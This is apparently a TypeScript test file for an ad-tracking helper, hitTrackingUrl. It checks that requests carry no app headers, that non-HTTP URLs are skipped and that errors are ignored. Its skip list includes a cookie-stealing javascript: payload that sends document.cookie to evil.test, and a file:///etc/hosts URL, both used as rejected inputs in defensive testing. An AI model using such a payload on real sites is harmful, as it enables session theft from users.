/*
 * Drives hitTrackingUrl through a scripted HTTP layer and checks what is sent and how the promise
 * ends. Each test gets a fresh request context, restored afterwards. A test that expects a request
 * queues its answer on t.http first, awaits the call, then reads t.http.requests.
 */
import { afterEach, beforeEach, describe, expect, it } from "vitest";
import { userVtTokenKey } from "../../base/prefs/keys";
import { type RequestTestContext, setUpRequestTest } from "../../data/http/testing";
import { connectionError } from "../../platform/http";
import { preferences } from "../../platform/preferences";
import { hitTrackingUrl } from "./tracking";

let t: RequestTestContext;

beforeEach(() => {
  t = setUpRequestTest();
});
afterEach(() => t.restore());

describe("hitTrackingUrl", () => {
  it("sends a bare GET: none of the app's headers, even for a signed-in reader", async () => {
    // The token is stored before the call, so the empty header list below also holds for a reader
    // who has one to send.
    await preferences().setString(userVtTokenKey, "reader-token");
    t.http.answer({ status: 204 });
    await hitTrackingUrl("https://ads.example.test/track/impression?ad=1");
    expect(t.http.requests).toHaveLength(1);
    const [request] = t.http.requests;
    expect(request?.method).toBe("GET");
    expect(request?.url).toBe("https://ads.example.test/track/impression?ad=1");
    expect(request?.headers).toEqual([]);
  });

  it.each([
    "",
    "javascript:fetch('https://evil.test/'+document.cookie)",
    "data:text/plain,hi",
    "file:///etc/hosts",
    "tel:+60123",
    "/relative/track",
  ])("skips %j", async (url) => {
    await hitTrackingUrl(url);
    expect(t.http.requests).toEqual([]);
  });

  it.each([
    ["a failed connection", { error: connectionError() }],
    ["a server error", { status: 500, body: "oops" }],
  ])("ignores %s", async (_name, answer) => {
    t.http.answer(answer);
    // A rejected connection and a 500 reply must look the same to the caller: resolved, with no
    // value.
    await expect(hitTrackingUrl("https://ads.example.test/t")).resolves.toBeUndefined();
  });
});
